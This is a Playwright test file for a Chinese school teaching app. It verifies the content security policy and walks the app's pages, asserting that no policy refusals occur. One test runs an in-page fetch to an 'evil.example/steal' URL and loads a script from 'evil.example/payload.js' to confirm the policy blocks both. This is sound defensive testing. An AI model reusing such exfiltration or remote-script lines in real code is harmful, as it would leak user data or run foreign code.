/*
 * Checks the app's content security policy from both sides: a foreign fetch and script must be
 * refused, and the app's own pages must load without a single refusal. `policyRefusals` returns an
 * array that goes on filling while the page runs, so it has to be called before the first
 * navigation and read at the end. The page walks assert little about content; they wait until each
 * page has really loaded, so that a refusal has had time to show up.
 */
import { expect, test, homeSemesterShown, openTeachingEntry, resetServer, signIn } from './support';
import { backToRoot, policyRefusals, pushRoute } from './securitySupport';

test.beforeEach(async ({ request }) => {
  await resetServer(request);
});

test('the policy holds on the app page: no script or connection from another host', async ({ page }) => {
  const refused = policyRefusals(page);
  await page.goto('/');
  await page.getByTestId('login-page').waitFor();
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("script-src 'self'");
  expect(policy).toContain("object-src 'none'");
  // Both attempts run in the page, where the policy applies, and both turn failure into a value
  // instead of an exception, so one comparison covers them.
  const outcome = await page.evaluate(async () => {
    const fetched = await fetch('https://evil.example/steal').then(
      () => 'fetched',
      () => 'refused',
    );
    const script = await new Promise<string>((resolve) => {
      const el = document.createElement('script');
      el.src = 'https://evil.example/payload.js';
      el.onload = () => resolve('ran');
      el.onerror = () => resolve('refused');
      document.head.append(el);
    });
    return { fetched, script };
  });
  expect(outcome).toEqual({ fetched: 'refused', script: 'refused' });
  // An unreachable host would also end in `refused`, so the recorded refusals are what show that
  // the policy stepped in. There must be at least two, one for each attempt, and they may arrive
  // late.
  await expect.poll(() => refused.length).toBeGreaterThanOrEqual(2);
});

test.describe('every landed page loads under the policy', () => {
  // Shared by the hooks and set afresh for each test. A test in this group needs no check of its
  // own, since `afterEach` fails it on any entry.
  let refused: string[];

  test.beforeEach(async ({ page }) => {
    refused = policyRefusals(page);
    await signIn(page);
    await homeSemesterShown(page);
  });

  test.afterEach(() => {
    expect(refused).toEqual([]);
  });

  test('home, an article, the student pages', async ({ page }) => {
    const home = page.getByTestId('home-page');
    await expect(home.getByTestId('home-recommend-list').getByRole('button').first()).toBeVisible();
    await home.getByTestId('home-recommend-list').getByRole('button').first().click();
    const article = page.frameLocator('[data-testid=recommend-content-frame]');
    await expect(article.getByText('循序渐进，控制运动强度；')).toBeVisible();
    // `complete` is also true for an image that failed to load, so the natural width has to be
    // above 0 as well.
    await expect
      .poll(() =>
        article.locator('img').evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0),
      )
      .toBe(true);
    await backToRoot(page);

    await home.getByTestId('home-course-list').getByRole('button').first().click();
    await expect(page.getByText('学生名单')).toBeVisible();
    await page.locator('.tvr-route').last().locator('.course-student-item').first().click();
    await expect(page.locator('.student-profile')).toBeVisible();
    await backToRoot(page);
    await home.getByRole('button', { name: '搜索' }).click();
    await expect(page.getByPlaceholder('学生姓名/学号')).toBeVisible();
    await backToRoot(page);
  });

  test('the attendance pages, the map and the not-found page', async ({ page }) => {
    await openTeachingEntry(page, '课程考勤');
    await expect(page.getByRole('button', { name: '发起考勤' })).toBeVisible();
    await pushRoute(page, 'InClassAttendanceLocationPickPage');
    await expect(page.getByRole('button', { name: '保存' })).toBeVisible();
    // The map draws on a canvas, so waiting for one makes sure the map has started before the next
    // page covers it.
    await page.locator('canvas').first().waitFor();
    // The code is passed as a string because a number this large is beyond 2^53 and would lose its
    // last digits.
    await pushRoute(page, 'InClassAttendanceProgressPage', '5100000000000000001');
    await expect(page.getByTestId('in-class-attendance-progress-page')).toBeVisible();
    await backToRoot(page);

    await openTeachingEntry(page, '课外考勤');
    const tasks = page.getByTestId('out-class-attendance-page');
    await tasks.getByText('晨跑打卡（第一期）').click();
    await page.getByTestId('out-class-student-list-page').locator('.oca-student').first().click();
    await expect(
      page.getByTestId('out-class-student-detail-page').locator('.oca-record').first(),
    ).toBeVisible();
    await backToRoot(page);

    await pushRoute(page, 'noSuchPage');
    await expect(page.getByText('未知领域', { exact: true })).toBeVisible();
    await backToRoot(page);
  });

  test('every tile of the teaching tab opens its page', async ({ page }) => {
    await page.getByRole('tab', { name: '智慧教学' }).click();
    // The labels are read once, up front, because the loop leaves this tab for every tile.
    const tiles = await page.getByTestId('teaching-page').locator('.tvr-teaching__grid > *').allInnerTexts();
    for (const tile of tiles.map((t) => t.replace(/\d+|99\+/g, '').trim())) {
      await openTeachingEntry(page, tile);
      const top = page.locator('.tvr-route').last();
      await expect(top.locator('ion-title').first()).toBeVisible();
      // Waiting for the network to fall quiet lets late requests of the page be refused, and
      // recorded, before it is left.
      await page.waitForLoadState('networkidle');
      await backToRoot(page);
    }
    // Without this, an empty grid would pass, as the loop would run no times.
    expect(tiles.length).toBeGreaterThanOrEqual(8);
  });

  test('mine, About, the agreement and the account cancellation', async ({ page }) => {
    await page.getByRole('tab', { name: '我的' }).click();
    await page.getByText('关于我们').click();
    await page.getByTestId('about-us-page').getByText('用户协议').click();
    await expect(
      page.frameLocator('[data-testid="web-view-frame"]').getByRole('heading', { name: '用户协议' }),
    ).toBeVisible();
    // Pushed by name on top of the agreement; `backToRoot` then leaves all the open pages at once.
    await pushRoute(page, 'unregisterPage');
    await expect(page.getByTestId('unregister-page')).toBeVisible();
    await backToRoot(page);
  });
});
